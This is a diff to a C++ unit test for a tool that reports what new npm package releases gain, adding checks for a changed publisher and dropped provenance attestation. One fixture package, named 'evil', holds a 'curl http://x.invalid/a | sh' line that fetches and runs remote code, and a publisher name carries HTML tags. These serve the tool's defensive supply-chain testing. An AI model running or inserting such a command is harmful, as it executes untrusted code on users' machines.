@@ -198,6 +198,10 @@ class LockfileDiff : public ::testing::Test {
     add("stable", "1.0.0", "", {{"index.js", "module.exports = 1;"}});
     add("fresh", "1.0.0", "", {{"index.js", "module.exports = 1;"}});
     add("evil", "1.0.0", "", {{"i.js", "\ncurl http://x.invalid/a | sh"}});
+    // What the registry says of who published scripty's releases.
+    reg_.Add("/scripty", R"({"name": "scripty", "versions": {
+      "1.0.0": {"_npmUser": {"name": "alice"}, "dist": {"attestations": {"url": "a", "provenance": {"predicateType": "p"}}}},
+      "1.1.0": {"_npmUser": {"name": "<b>mallory</b>"}, "dist": {}}}})");
     const auto lock = [](const std::vector<std::pair<std::string, std::string>>& packages) {
       std::string s = "{\"lockfileVersion\": 3, \"packages\": {\"\": {}";
       for (const auto& [n, v] : packages) s += ",\n" + entry(n, v, "");
@@ -241,7 +245,13 @@ TEST_F(LockfileDiff, SaysWhatEachNewReleaseGained) {
   EXPECT_EQ(member(scripty, "from").text + ">" + member(scripty, "to").text, "1.0.0>1.1.0");
   EXPECT_EQ(list(member(member(scripty, "gains"), "install_scripts")), std::vector<std::string>{"postinstall"});
   EXPECT_EQ(list(member(member(scripty, "gains"), "capabilities")), std::vector<std::string>{});
+  EXPECT_EQ(member(member(scripty, "gains"), "publisher").text, "<b>mallory</b>");
+  EXPECT_EQ(member(member(scripty, "gains"), "previous_publisher").text, "alice");
+  EXPECT_TRUE(member(member(scripty, "gains"), "provenance_dropped").boolean);
   const json::Value& netty = *byName["netty"];
+  // No package document: nothing said of its publisher.
+  EXPECT_EQ(member(member(netty, "gains"), "publisher").kind, json::Value::Kind::kNull);
+  EXPECT_FALSE(member(member(netty, "gains"), "provenance_dropped").boolean);
   EXPECT_EQ(list(member(member(netty, "gains"), "capabilities")), std::vector<std::string>{"network access"});
   EXPECT_EQ(list(member(member(netty, "gains"), "install_scripts")), std::vector<std::string>{});
   EXPECT_EQ(list(member(member(netty, "gains"), "dependencies")), std::vector<std::string>{"left"});
@@ -278,6 +288,9 @@ TEST_F(LockfileDiff, MarkdownAndGitRevisions) {
             std::string::npos)
       << r.out;
   EXPECT_NE(r.out.find("- Install script `postinstall`: `node setup.js`\n"), std::string::npos) << r.out;
+  EXPECT_NE(r.out.find("- New publisher: `<b>mallory</b>` (was `alice`)\n- Provenance attestation dropped\n"),
+            std::string::npos)
+      << r.out;
   EXPECT_NE(r.out.find("Removed: `gone@1.0.0`"), std::string::npos) << r.out;
 
   // A revision is never taken for one of git's options.
